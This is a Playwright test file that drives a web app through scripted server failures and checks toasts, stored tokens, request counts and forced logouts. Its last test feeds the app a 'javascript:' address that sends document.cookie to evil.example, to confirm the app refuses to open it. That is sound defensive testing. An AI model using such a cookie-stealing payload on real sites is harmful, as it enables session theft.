/*
 * Drives the app in a real browser against the sandbox and checks what a user sees when requests
 * fail: which toasts appear, whether the login survives and how callers settle. A test usually
 * scripts a fault for one path, triggers the request through the screen or through the app's
 * shared client, then compares the recorded toasts, the stored token and the forced-logout count.
 * Toasts accumulate over a test, so each expected list holds the earlier messages too. Request
 * listeners and waits are set up before the step that sends the request, because they see nothing
 * that left earlier. The sandbox is reset before each test, so faults and sessions do not carry
 * over.
 */
import { expect, test, type Page, type Request } from '@playwright/test';
import type * as AppBase from 'app_base';
import {
  accountPath,
  expectToasts,
  fillPasswordLogin,
  forcedLogouts,
  loginButton,
  loginPath,
  openApp,
  scriptFault,
  signedIn,
  signInWithPassword,
  skipGuide,
  storedToken,
  tabBar,
  toasts,
  visible,
} from './journey_support';
import { resetSandbox, sandbox } from './launch';

test.beforeEach(resetSandbox);

/** Technical text that must never reach the user. */
const technical = /status|timed? ?out|\[\d+(ms)?\]|Error|undefined|null/;

/**
 * Checks both the text on the page now and the recorded toasts, since a toast may have gone from
 * the page by the time this runs. A text such as "timeout" or "[300ms]" fails it.
 */
async function expectNoTechnicalText(page: Page): Promise<void> {
  expect(await page.locator('body').innerText()).not.toMatch(technical);
  for (const text of await toasts(page)) expect(text).not.toMatch(technical);
}

/**
 * Returns the array at once and keeps filling it as requests leave, so call it before the first
 * login attempt and read it at the end.
 */
const loginRequests = (page: Page) => {
  const sent: Request[] = [];
  page.on('request', (r) => r.url().includes(loginPath) && r.method() === 'POST' && sent.push(r));
  return sent;
};

interface Outcome {
  /** "ok", or the name of the failure the caller saw. */
  result: string;
  /** When it settled, in ms after the first request was sent. */
  ms: number;
}

/**
 * Sends requests through the app's shared client, all at once or one after another, and answers
 * how each caller's request ended. The one place these journeys reach into the app.
 */
async function throughSharedClient(
  page: Page,
  paths: string[],
  mode: 'parallel' | 'sequential',
): Promise<Outcome[]> {
  // The callback runs inside the page and sees only what is passed as its argument, hence paths
  // and mode are handed over and the outcomes come back as plain data.
  return page.evaluate(
    async ({ paths, mode }) => {
      // The handle may be a loader function or the module itself; both end up as the same module
      // here.
      const handle = window.__ruvanaTest!.base as unknown;
      const base = (
        typeof handle === 'function' ? await (handle as () => Promise<unknown>)() : handle
      ) as typeof AppBase;
      // One start time serves all requests. In sequential mode a later outcome's ms therefore
      // includes the requests before it.
      const started = performance.now();
      // A rejected request becomes a result with the error's name, so one failure neither ends
      // Promise.all early nor stops the sequential loop.
      const send = (path: string) =>
        base.NetDio.getDio()
          .post(base.mainHostUrl(path), {}, { headers: { 'Content-Type': base.jsonContentType } })
          .then(
            () => 'ok',
            (error: unknown) => (error instanceof Error ? error.name : 'failure'),
          )
          .then((result) => ({ result, ms: Math.round(performance.now() - started) }));
      // Promise.all keeps the order of paths, whichever request settles first, so results can be
      // compared by position.
      if (mode === 'parallel') return Promise.all(paths.map(send));
      const outcomes: { result: string; ms: number }[] = [];
      for (const path of paths) outcomes.push(await send(path));
      return outcomes;
    },
    { paths, mode },
  );
}

test('a refused password and a refused login with a 500 each show exactly one toast, the server message', async ({
  page,
}) => {
  const sent = loginRequests(page);
  await openApp(page);
  await signInWithPassword(page, 'wrong');
  await expectToasts(page, ['用户名或密码错误']);
  await expect(loginButton(page)).toBeVisible();

  // Scripted only after the first refusal, so the first tap gets the service's own answer and the
  // second gets this 500.
  await scriptFault(page, {
    path: loginPath,
    method: 'POST',
    status: 500,
    body: { success: false, message: '登录服务繁忙，请稍后再试' },
    times: 1,
  });
  await loginButton(page).click();
  await expectToasts(page, ['用户名或密码错误', '登录服务繁忙，请稍后再试']);
  await expect(loginButton(page)).toBeVisible();
  // Two taps, two requests: the client did not repeat the 500 by itself.
  expect(sent).toHaveLength(2);
  expect(await storedToken(page)).toBeNull();
});

test('a login 500 without a body and a 502 page each show one localised text, and the login still works', async ({
  page,
}) => {
  await openApp(page);
  await fillPasswordLogin(page);
  // With times: 1 the fault is used up by this tap, so each later tap meets only what is scripted
  // after it.
  await scriptFault(page, { path: loginPath, method: 'POST', status: 500, rawBody: '', times: 1 });
  await loginButton(page).click();
  await expectToasts(page, ['服务器异常']);

  await scriptFault(page, {
    path: loginPath,
    method: 'POST',
    status: 502,
    rawBody: '<html><body><h1>502 Bad Gateway</h1></body></html>',
    headers: { 'content-type': 'text/html' },
    times: 1,
  });
  await loginButton(page).click();
  // The same text twice is one toast per failed try, not a doubled message: the list held one
  // entry before the second tap.
  await expectToasts(page, ['服务器异常', '服务器异常']);
  await expectNoTechnicalText(page);

  // Nothing was half stored: the next try signs in.
  await loginButton(page).click();
  await skipGuide(page);
  await expect(tabBar(page)).toBeVisible();
});

test('under a login time-out the only text the user sees is "服务无响应"', async ({ page }) => {
  // Installed before the app loads, so the timers the app creates follow this clock and runFor can
  // fire them.
  await page.clock.install();
  await openApp(page);
  await fillPasswordLogin(page);
  // The sandbox holds its reply for two minutes of real time, so no answer can arrive before the
  // clock is moved on.
  await scriptFault(page, { path: loginPath, method: 'POST', delayMs: 120_000, times: 1 });
  const sent = page.waitForRequest((r) => r.url().includes(loginPath));
  await loginButton(page).click();
  // The request must be on its way before the clock jumps, or the 31 seconds could pass before its
  // time-out starts to count.
  await sent;
  // Past the client's 30-second connect time-out.
  await page.clock.runFor(31_000);
  await expect.poll(() => toasts(page)).toEqual(['服务无响应']);
  await expect(loginButton(page)).toBeVisible();
  // Three more seconds give a second, late message the chance to appear before the list is
  // compared again.
  await page.clock.runFor(3_000);
  expect(await toasts(page)).toEqual(['服务无响应']);
  await expectNoTechnicalText(page);
  expect(await storedToken(page)).toBeNull();
});

// Both bodies come with status 200, so the failure lies in reading the reply and not in its
// status.
for (const [kind, rawBody] of [
  ['malformed JSON', '{"success": tru'],
  ['an empty body', ''],
] as const) {
  test(`an account load with ${kind} after a login: one message, the tokens gone, no loop`, async ({
    page,
  }) => {
    const accountLoads: Request[] = [];
    page.on('request', (r) => r.url().includes(accountPath) && accountLoads.push(r));
    await openApp(page);
    await scriptFault(page, {
      path: accountPath,
      status: 200,
      rawBody,
      headers: { 'content-type': 'application/json' },
      times: 1,
    });
    await signInWithPassword(page);
    await expect(visible(page).getByText('账密登录', { exact: true })).toBeVisible();
    await expectToasts(page, ['账户信息加载失败，请重新登录']);
    // One load means that the failed one was not repeated, neither by the client nor by the way
    // back to the login screen.
    expect(accountLoads).toHaveLength(1);
    expect(await storedToken(page)).toBeNull();

    // A restart does not sign in with half a login, and a new login goes through.
    await page.reload();
    await expect(visible(page).getByText('账密登录', { exact: true })).toBeVisible();
    // slice(1) drops the load from before the reload. The restart sends exactly one more, without
    // an authorization header; a token left in storage would show up here.
    expect(accountLoads.slice(1).map((r) => r.headers()['authorization'])).toEqual([undefined]);
    await signInWithPassword(page);
    await skipGuide(page);
    await expect(tabBar(page)).toBeVisible();
  });
}

test('a double tap on "登录" sends one login request', async ({ page }) => {
  const sent = loginRequests(page);
  await openApp(page);
  // The wrong password keeps the login screen open and leaves a toast to wait for, so the count
  // below is taken after an answer has come.
  await fillPasswordLogin(page, 'wrong');
  await loginButton(page).dblclick();
  await expectToasts(page, ['用户名或密码错误']);
  expect(sent).toHaveLength(1);
});

test('eight parallel 401s: one forced logout, and all eight callers settle within a second without a further request', async ({
  page,
}) => {
  // The mall tab starts after sign-in and ends its start with a cart read; those requests are not the
  // ones counted here.
  const mallStarted = page.waitForResponse((r) => r.url().endsWith('/order/cart/detail/query'));
  await signedIn(page);
  await mallStarted;
  const path = '/payment/wallet/query';
  // Eight uses, one for each parallel call, so none of them reaches the real service.
  await scriptFault(page, { path, status: 401, body: { success: false, message: '登录已过期' }, times: 8 });
  // Records from here on, after the mall has finished starting; a request of the mall's start
  // would otherwise count as a further one.
  const after: string[] = [];
  page.on('request', (r) => r.url().startsWith(sandbox) && after.push(new URL(r.url()).pathname));

  const outcomes = await throughSharedClient(page, Array(8).fill(path), 'parallel');
  expect(outcomes).toHaveLength(8);
  // The slowest of the eight decides: no caller may be left hanging while the logout runs.
  expect(Math.max(...outcomes.map((o) => o.ms))).toBeLessThan(1000);
  // Seven callers see a cancellation, so exactly one ends in another way.
  expect(outcomes.filter((o) => o.result === 'CanceledError')).toHaveLength(7);
  // The wallet calls themselves are taken out; a request to any other sandbox path, sent because
  // of the 401s, would remain and fail the test.
  expect(after.filter((p) => p !== path)).toEqual([]);

  await expect(visible(page).getByText('账密登录', { exact: true })).toBeVisible();
  expect(await forcedLogouts(page)).toBe(1);
  // The replies carry a message, yet the forced logout shows no toast for it.
  await expectToasts(page, []);
});

test('a gateway 401 followed by a 500 with a message: the message shows and the login stands', async ({
  page,
}) => {
  await signedIn(page);
  await scriptFault(page, {
    path: '/payment/wallet/query',
    status: 401,
    body: { message: 'invalid signature' },
    headers: { 'x-kong-response-origin': 'kong' },
    times: 1,
  });
  // The 300 ms delay lets the gateway's 401 arrive first, while this request is still open. Had
  // that 401 forced a logout, this caller could be cancelled and its message lost.
  await scriptFault(page, {
    path: '/payment/wallet/register',
    status: 500,
    delayMs: 300,
    body: { success: false, message: '钱包服务维护中' },
    times: 1,
  });
  const outcomes = await throughSharedClient(
    page,
    ['/payment/wallet/query', '/payment/wallet/register'],
    'parallel',
  );
  // AxiosError for both shows that neither was cancelled, unlike the callers in the test with
  // eight 401s.
  expect(outcomes.map((o) => o.result)).toEqual(['AxiosError', 'AxiosError']);
  await expectToasts(page, ['钱包服务维护中']);
  expect(await forcedLogouts(page)).toBe(0);
  await expect(tabBar(page)).toBeVisible();
});

test('401s staggered between other requests give one forced logout', async ({ page }) => {
  await signedIn(page);
  // Spread into two faults of one use each: the first and third calls below meet them, the second
  // and fourth do not.
  const expired = { status: 401, body: { success: false, message: '登录已过期' }, times: 1 };
  await scriptFault(page, { path: '/payment/wallet/query', ...expired });
  await scriptFault(page, { path: '/payment/wallet/register', ...expired });
  // The others reach the real service: answered while the login still stands, refused once it is gone.
  const outcomes = await throughSharedClient(
    page,
    ['/payment/wallet/query', '/payment/wallet/query', '/payment/wallet/register', '/payment/wallet/query'],
    'sequential',
  );
  expect(outcomes).toHaveLength(4);
  await expect(visible(page).getByText('账密登录', { exact: true })).toBeVisible();
  // A second logout would come late, so the count is read only after a pause.
  await page.waitForTimeout(1000);
  expect(await forcedLogouts(page)).toBe(1);
  await expectToasts(page, []);
});

test('a "javascript:" wallet address from the server opens nothing and is logged', async ({ page }) => {
  const lines: string[] = [];
  page.on('console', (m) => lines.push(m.text()));
  await signedIn(page, { environment: '测试环境' });
  await page.evaluate(() => {
    const driver = window.__ruvanaTest!.native;
    driver.script('nimbus_plugin_xwebview', 'launchWebview', () => null);
    driver.script('app_base_native_plugin', 'openLink', () => null);
  });
  await scriptFault(page, {
    path: '/payment/wallet/login',
    status: 200,
    body: { success: true, data: 'javascript:fetch("https://evil.example/?c="+document.cookie)' },
    times: 1,
  });
  await visible(page).getByText('Kiven钱包', { exact: true }).click();
  await visible(page).getByText('查看账户').first().click();
  // The log line proves that the reply was handled. Without this wait the empty list below could
  // just mean that nothing had happened yet.
  await expect
    .poll(() => lines.some((l) => l.includes('refused to open a "javascript:" address')))
    .toBe(true);
  // Filters by method name over all channels, including two methods not scripted above, so another
  // way of opening the address would be noticed too.
  const opened = await page.evaluate(() =>
    window
      .__ruvanaTest!.native.calls()
      .filter((c) => ['launchWebview', 'launchWebView', 'goTargetUrl', 'openLink'].includes(c.method)),
  );
  expect(opened).toEqual([]);
});
